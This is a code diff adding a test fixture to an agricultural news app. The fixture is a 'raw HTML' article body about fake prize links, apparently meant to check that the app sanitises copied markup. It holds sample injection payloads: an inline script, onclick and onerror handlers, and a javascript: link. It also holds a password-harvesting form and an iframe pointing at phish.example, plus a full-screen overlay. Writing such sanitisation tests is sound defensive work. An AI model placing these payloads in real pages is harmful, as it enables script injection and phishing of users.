@@ -18,6 +18,7 @@ export const INFO_CATEGORIES = ['行业动态', TAVELO_NEWS, '政策法规', '�
  * @property {string} time
  * @property {string[]} lead        paragraphs of the body
  * @property {'json' | 'single-quoted' | 'empty' | 'not-json' | 'missing'} pictures  how `image` is written
+ * @property {string} [extraHtml]  raw HTML the body carries as it came from its source
  */
 
 /** [category, title, source] */
@@ -66,7 +67,25 @@ const ARTICLES = [
   ['市场行情', '复合肥市场：春季备肥进入尾声', '中国农资传媒'],
   ['市场行情', '杀虫剂价格走势分析', '中国农药网'],
   ['市场行情', '小麦市场：新麦上市前价格稳定', '中国经济网'],
+  ['行业动态', '警惕冒充农资企业的虚假中奖链接', '中国农网'],
 ];
+
+/**
+ * Bodies copied from other sites with their markup: scripts, event handlers, script links,
+ * forms and frames, which the app must never run or show as controls.
+ * @type {Record<string, string>}
+ */
+const RAW_HTML = {
+  警惕冒充农资企业的虚假中奖链接: [
+    '<p onclick="window.__hostile=1">近期有不法分子冒充农资企业发送“中奖”链接。</p>',
+    '<script>window.__hostile = "ran"</script>',
+    '<img src="x" onerror="window.__hostile=\'ran\'">',
+    '<p><a href="javascript:window.__hostile=1">点击领取奖品</a></p>',
+    '<form action="https://phish.example/"><input name="pwd" placeholder="请输入银行卡密码"><button>提交</button></form>',
+    '<iframe src="https://phish.example/"></iframe>',
+    '<p style="position:fixed;inset:0;background:red">请勿点击不明链接，谨防上当受骗。</p>',
+  ].join(''),
+};
 
 /** @type {Record<string, string[]>} */
 const LEADS = {
@@ -102,6 +121,7 @@ export function buildInfoArticles() {
       time: `${String(8 + (h % 10)).padStart(2, '0')}:${String(h % 60).padStart(2, '0')}:00`,
       lead: LEADS[category],
       pictures: pictureStyle(index),
+      ...(RAW_HTML[title] ? { extraHtml: RAW_HTML[title] } : {}),
     };
   });
 }
